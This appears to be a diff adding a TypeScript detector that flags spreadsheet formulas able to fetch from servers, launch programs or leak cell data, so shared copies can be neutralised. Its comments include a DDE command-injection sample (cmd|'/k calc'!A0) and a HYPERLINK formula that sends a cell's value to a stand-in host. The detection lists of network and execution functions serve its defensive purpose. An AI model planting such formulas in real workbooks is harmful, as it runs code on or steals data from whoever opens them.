@@ -1,0 +1,57 @@
+// Formulas that ask a server or start a program as soon as somebody opens the workbook, or with one careless click send
+// out what stands in other cells. In a copy for others they become their saved result.
+import type { FormulaName } from '../table-source.ts';
+import { NAME_CHARACTER, QUOTED_SHEET, STRING_LITERAL } from './formula-text.ts';
+
+const LIVE_FUNCTIONS = [
+  ...['WEBSERVICE', 'IMAGE', 'RTD', 'DDE', 'CALL', 'EXEC', 'REGISTER(?:\\.ID)?', 'SQL\\.REQUEST'],
+  ...['STOCKHISTORY', 'TRANSLATE', 'DETECTLANGUAGE', 'COPILOT', 'PY', 'FIELDVALUE'],
+  // They read a data source or a pivot table, neither of which leaves with the workbook.
+  ...['CUBE[A-Z]+', 'GETPIVOTDATA'],
+  // What an online editor has written for others, and runs itself: IFERROR(__xludf.DUMMYFUNCTION("IMPORTDATA(…)"),"5")
+  ...['DUMMYFUNCTION', 'IMPORT(?:DATA|FEED|HTML|RANGE|XML)'],
+].join('|');
+/** Most formulas have nothing of the kind, and there may be millions. */
+const SUSPECT = new RegExp(`[[|]|(?:HYPERLINK|${LIVE_FUNCTIONS})\\s*\\(`, 'i');
+/** Also as _xlfn.WEBSERVICE( and _xlfn._xlws.PY( */
+const LIVE_FUNCTION = new RegExp(`(?<!\\p{L})(?:${LIVE_FUNCTIONS})\\s*\\(`, 'iu');
+/** HYPERLINK("https://a.example/?n="&A2,"打开"), but neither a whole address nor a place within the workbook. */
+const BUILT_LINK = /(?<!\p{L})HYPERLINK\s*\(\s*(?!"web"\s*[,;)]|"#")/iu;
+/** [2]名单!A1, '[2]My sheet'!A1, 'C:\a\[b.xlsx]名单'!A1. The number 0 stands for the workbook itself. */
+const OTHER_WORKBOOK = /\[(?!0\])[^[\]]+\](?:[\p{L}\p{N}_!\\]|[^'[\]]*'!)/u;
+/** cmd|'/k calc'!A0, when what stands in quotes is empty. A column may be called 单价|税, too: 表1[单价|税] */
+const PROGRAM_LINK = /\|[^[\]|]*!/;
+const LITERALS = new RegExp(`${STRING_LITERAL}|(?<=\\|)${QUOTED_SHEET}`, 'g');
+const WEB_ADDRESS = /^"\s*https?:/i;
+/** 'a|b'! */
+const SHEET_WITH_BAR = /'[^'|[\]]*\|[^'[\]]*'!/g;
+const LIVE = [LIVE_FUNCTION, BUILT_LINK, OTHER_WORKBOOK, PROGRAM_LINK];
+const NAMES = new RegExp(String.raw`[\p{L}_\\]${NAME_CHARACTER}*`, 'gu');
+
+/** Answers whether a formula loads or starts something, itself or through a defined name. */
+export function liveFormulaTest(names: readonly FormulaName[]): (formula: string) => boolean {
+  const live = new Set<string>();
+  const plainOf = (formula: string): string =>
+    formula
+      .replace(LITERALS, (found) => (found[1] === '#' ? '"#"' : WEB_ADDRESS.test(found) ? '"web"' : '""'))
+      .replace(SHEET_WITH_BAR, ' ');
+  const wordsOf = (formula: string): string[] => plainOf(formula).toLowerCase().match(NAMES) ?? [];
+  const isLiveItself = (formula: string): boolean => {
+    if (!SUSPECT.test(formula)) return false;
+    const plain = plainOf(formula);
+    return LIVE.some((pattern) => pattern.test(plain));
+  };
+  const usersOf = new Map<string, string[]>();
+  for (const { name, formula } of names) {
+    if (isLiveItself(formula)) live.add(name.toLowerCase());
+    for (const word of wordsOf(formula)) {
+      const users = usersOf.get(word);
+      if (users) users.push(name.toLowerCase());
+      else usersOf.set(word, [name.toLowerCase()]);
+    }
+  }
+  // Goes on with what is added meanwhile.
+  for (const name of live) for (const user of usersOf.get(name) ?? []) live.add(user);
+  return (formula) =>
+    isLiveItself(formula) || (live.size > 0 && wordsOf(formula).some((word) => live.has(word)));
+}
